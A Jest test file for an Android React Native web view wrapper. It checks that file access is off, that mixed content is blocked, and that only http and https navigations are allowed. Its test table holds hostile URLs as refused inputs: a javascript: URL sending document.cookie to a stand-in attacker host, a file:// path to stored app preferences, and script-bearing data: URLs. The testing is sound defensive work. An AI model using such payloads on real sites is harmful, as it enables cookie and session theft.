// The Android page view over react-native-webview, whose native view is replaced by a recorder of its props:
// file access off, web addresses only, and every navigation the page starts checked again.
import { render } from '@testing-library/react-native';
import type { ComponentProps } from 'react';

import { PageView } from './index';

/**
 * Names only the handler the tests call directly. All other props stay unknown, since they are
 * just compared.
 */
type WebViewProps = Record<string, unknown> & {
  onShouldStartLoadWithRequest: (request: { url: string }) => boolean;
};

/**
 * Props of each draw of the mocked WebView, oldest first. It stays empty when PageView draws its
 * plain View instead.
 */
const shown: WebViewProps[] = [];

// Jest hoists this call above the imports, so the factory fetches react-native itself with
// requireActual instead of using an imported binding.
jest.mock('react-native-webview', () => {
  const { View } = jest.requireActual<typeof import('react-native')>('react-native');
  return {
    WebView: (props: WebViewProps) => {
      shown.push(props);
      return <View testID={props.testID as string} />;
    },
  };
});

beforeEach(() => {
  // Emptied in place, because the mocked component keeps pushing to this same array.
  shown.length = 0;
});

/**
 * Renders the page view and returns the props of the newest WebView draw, or undefined when the
 * address was refused and no WebView was drawn.
 */
function show(props: Partial<ComponentProps<typeof PageView>> & { url: string }) {
  render(<PageView testID="page" {...props} />);
  return shown.at(-1);
}

describe('PageView on Android', () => {
  it('loads a web page with scripts and page storage, and no access to files or mixed content', () => {
    const props = show({ url: 'https://portal.example.test/additem?token=abc' });
    expect(props).toMatchObject({
      source: { uri: 'https://portal.example.test/additem?token=abc' },
      javaScriptEnabled: true,
      domStorageEnabled: true,
      allowFileAccess: false,
      allowFileAccessFromFileURLs: false,
      allowUniversalAccessFromFileURLs: false,
      mixedContentMode: 'never',
      originWhitelist: ['http://*', 'https://*'],
      // A new window would be a view without these checks.
      setSupportMultipleWindows: false,
    });
  });

  it.each([
    ['https://portal.example.test/item-saved', true],
    ['http://127.0.0.1:8787/operator/id/app/', true],
    ['file:///data/data/com.kavra.merchant/shared_prefs/secure.xml', false],
    ['javascript:fetch("https://evil.example/?c="+document.cookie)', false],
    ['data:text/html,<script>alert(1)</script>', false],
    ['intent://scan/#Intent;scheme=zxing;package=com.example;end', false],
    ['content://com.android.contacts/contacts', false],
    ['about:blank', false],
    ['mailto:shop@example.test', false],
    ['tel:+6281234567890', false],
    ['sms:+6281234567890', false],
    ['market://details?id=com.example', false],
    ['blob:https://portal.example.test/4f1c', false],
    ['ftp://files.example.test/menu.pdf', false],
    ['chrome://settings', false],
    ['HTTPS://PORTAL.EXAMPLE.TEST/additem', true],
  ])('a navigation the page starts to %s is let through: %s', (url, allowed) => {
    const props = show({ url: 'https://portal.example.test/additem' });
    // If no web view had been drawn this would be undefined, which toBe(false) rejects, so a
    // refused row cannot pass by accident.
    expect(props?.onShouldStartLoadWithRequest({ url })).toBe(allowed);
  });

  it.each(['file:///sdcard/Download/page.html', 'javascript:alert(1)', 'intent://x#Intent;end', 'data:,hi'])(
    'never shows %s: no web view, and the load is reported as failed',
    (url) => {
      const onLoadEnd = jest.fn();
      const onLoadStart = jest.fn();
      show({ url, onLoadEnd, onLoadStart });
      expect(shown).toHaveLength(0);
      // The report comes from an effect. render() runs inside act, so effects have already run by
      // this point.
      expect(onLoadEnd).toHaveBeenCalledWith(false);
      expect(onLoadStart).not.toHaveBeenCalled();
    },
  );

  it('reports only web addresses as where the page is', () => {
    const onAddressChange = jest.fn();
    // The cast drops undefined, as this address is allowed, and adds the second handler the test
    // calls.
    const props = show({ url: 'https://portal.example.test/additem', onAddressChange }) as WebViewProps & {
      onNavigationStateChange: (state: { url: string }) => void;
    };
    for (const url of ['javascript:alert(1)', 'intent://x#Intent;end', 'https://portal.example.test/item-saved']) {
      props.onNavigationStateChange({ url });
    }
    // Comparing the whole call list shows that the two refused addresses reached the callback in
    // no form, not just that the last one did.
    expect(onAddressChange.mock.calls).toEqual([['https://portal.example.test/item-saved']]);
  });
});
